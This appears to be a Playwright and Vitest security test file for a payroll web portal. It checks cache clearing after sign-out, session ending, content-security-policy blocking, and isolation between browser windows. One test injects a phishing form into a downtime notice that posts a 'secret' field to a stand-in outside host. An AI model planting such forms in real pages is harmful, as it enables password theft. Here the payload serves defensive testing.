import type { Page } from 'playwright-core';
import { expect, inject, test } from 'vitest';
import {
  addServiceCondition,
  heading,
  openFromNavigation,
  signedInPage,
  signIn,
  signOut,
  visitorPage,
} from './walk';

const elsewhere = 'https://elsewhere.example';

/** Simulates another site, and records the requests to it. */
async function otherSite(page: Page, content = '') {
  const asked: string[] = [];
  await page.context().route(`${elsewhere}/**`, (route) => {
    asked.push(
      `${new URL(route.request().url()).pathname} ${route.request().postData() ?? ''}`.trim(),
    );
    return route.fulfill({ contentType: 'text/html', body: content });
  });
  return asked;
}

test('Service responses aren’t left in the browser for the next user', async () => {
  const page = await visitorPage();
  const asked = new Set<string>();
  page.on('response', (response) => {
    if (response.request().method() === 'GET' && /-rem\/|\/token$/.test(response.url()))
      asked.add(response.url());
  });
  await signIn(page, 'admin');
  await openFromNavigation(page, 'Payroll');
  // The dashboard has the same button. So wait until the payroll is open.
  await heading(page, 'Payroll').waitFor();
  await page
    .getByRole('button', { name: /^(Start|Continue)/ })
    .first()
    .click();
  await page.getByText('How do you want to start?').waitFor();
  await signOut(page);
  await page.getByRole('heading', { name: 'Sign in' }).waitFor();
  const kept = await page.evaluate(
    async (addresses) => {
      const find = (address: string) =>
        fetch(address, { cache: 'only-if-cached', mode: 'same-origin' }).then(
          () => [address],
          () => [],
        );
      return (await Promise.all(addresses.map(find))).flat();
    },
    [...asked],
  );
  expect([...asked].filter((address) => address.includes('/payees/'))).toHaveLength(1);
  expect(kept).toEqual([]);
});

test('Closing the page while signing out still ends the session', async () => {
  const page = await signedInPage('admin');
  await openFromNavigation(page, 'Tasks');
  await heading(page, 'Tasks').waitFor();
  const next = await page.context().newPage();
  await addServiceCondition(page, { address: 'closeClient', delay: 5000 });
  await signOut(page);
  await page.getByText('Signing out').waitFor();
  await page.close({ runBeforeUnload: true });
  await expect
    .poll(async () => {
      const cookies = await next.context().cookies();
      return cookies.some(({ value }) => value === 'ACTIVE');
    })
    .toBe(false);
  await next.goto(inject('address'));
  await next.getByRole('heading', { name: 'Sign in' }).waitFor();
});

test('A form inside a notice can’t send a user’s password to another site', async () => {
  const page = await visitorPage({ path: '/unsupported.html' });
  const asked = await otherSite(page);
  await page.route('**/landing_remote/json', async (route) => {
    const response = await route.fetch();
    const json = await response.json();
    const message = `<form method="post" action="${elsewhere}/take"><input name="secret" value="x"><button>Go on</button></form>`;
    json.transferObject.window.jspVars.deployedPhonegapRegistries['quondowntime-msg'] = {
      'display.downtime': 'show',
      'downtime.title': 'Sign in here.',
      'downtime.message': message,
    };
    await route.fulfill({ response, json });
  });
  await page.goto(inject('address'));
  const refused = page.evaluate(
    () =>
      new Promise((resolve) =>
        document.addEventListener('securitypolicyviolation', (event) =>
          resolve(event.effectiveDirective),
        ),
      ),
  );
  await page.getByRole('button', { name: 'Go on' }).click({ noWaitAfter: true });
  expect(await refused).toBe('form-action');
  expect(asked).toEqual([]);
});

test('A report on another site can’t navigate the portal’s own window', async () => {
  const page = await visitorPage();
  await otherSite(page, `<script>document.title = opener ? 'Opener' : 'Alone'</script>`);
  const opening = page.waitForEvent('popup');
  await page.evaluate((location) => {
    const opened = window.open('/content/downloadPlaceholder.html')!;
    addEventListener('message', () => opened.postMessage(JSON.stringify({ location }), '*'), {
      once: true,
    });
  }, `${elsewhere}/report`);
  const report = await opening;
  await report.waitForURL(`${elsewhere}/report`);
  expect(await report.title()).toBe('Alone');
});
